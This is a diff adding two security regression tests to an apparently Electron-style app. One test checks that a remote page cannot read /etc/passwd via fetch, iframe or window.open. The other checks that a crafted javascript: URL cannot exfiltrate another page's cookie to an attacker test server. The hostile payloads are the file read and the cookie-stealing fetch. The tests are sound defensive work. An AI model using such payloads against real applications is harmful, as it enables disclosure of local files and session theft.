@@ -298,3 +298,43 @@ test('huge and hostile document titles leave the windows working', async () => {
   assert.ok(app.running)
   assert.equal(await within('the page to answer', page.evaluate('1 + 1'), 5000), 2)
 })
+
+test('a server page gets no file of the disk', async () => {
+  const server = await bed.server({ '/tela': '<title>tela</title>' })
+  const { app, page } = await bed.launch()
+  await openRemote(page, server, '/tela')
+  const file = 'file:///etc/passwd'
+  const outcome = await page.evaluate(`(async () => {
+    const read = await fetch(${quoted(file)}).then((r) => r.text(), () => null)
+    const frame = await new Promise((resolve) => {
+      const f = document.createElement('iframe')
+      f.src = ${quoted(file)}
+      f.onload = () => { try { resolve(f.contentDocument?.body?.textContent ?? null) } catch { resolve(null) } }
+      document.body.append(f)
+      setTimeout(() => resolve(null), 2000)
+    })
+    window.open(${quoted(file)}); window.open(${quoted(file)})
+    return { read, frame: frame && frame.includes('root:') }
+  })()`)
+  assert.deepEqual(outcome, { read: null, frame: null })
+  await new Promise((resolve) => setTimeout(resolve, 2000))
+  assert.deepEqual((await listTargets(app.inspectorPort)).map((t) => t.url).filter((a) => a.startsWith('file:')), [])
+})
+
+test("a server page cannot run script in another server's page through the window that shows it", async () => {
+  const victim = await bed.server({ '/': '<title>vítima</title><script>document.cookie = "segredo=42"</script>' })
+  const attacker = await bed.server({ '/tela': '<title>tela</title>' })
+  const { app, page } = await bed.launch()
+  await openRemote(page, attacker, '/tela')
+  // The other server's root page shows in the window labelled "j"...
+  await page.evaluate(`void window.open(${quoted(victim.url('/'))})`)
+  await until("the other server's page to show", async () =>
+    (await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
+  // ...and a javascript: URL whose path has no letter asks for that window.
+  const steal = `javascript:/-/?fetch('${attacker.origin}/roubado?'+document.cookie):0`
+  await page.evaluate(`void window.open(${quoted(steal)})`)
+  await new Promise((resolve) => setTimeout(resolve, 2000))
+  assert.deepEqual(attacker.requestsTo('/roubado'), [])
+  assert.ok((await listTargets(app.inspectorPort)).some((t) => t.url === victim.url('/')))
+})
+
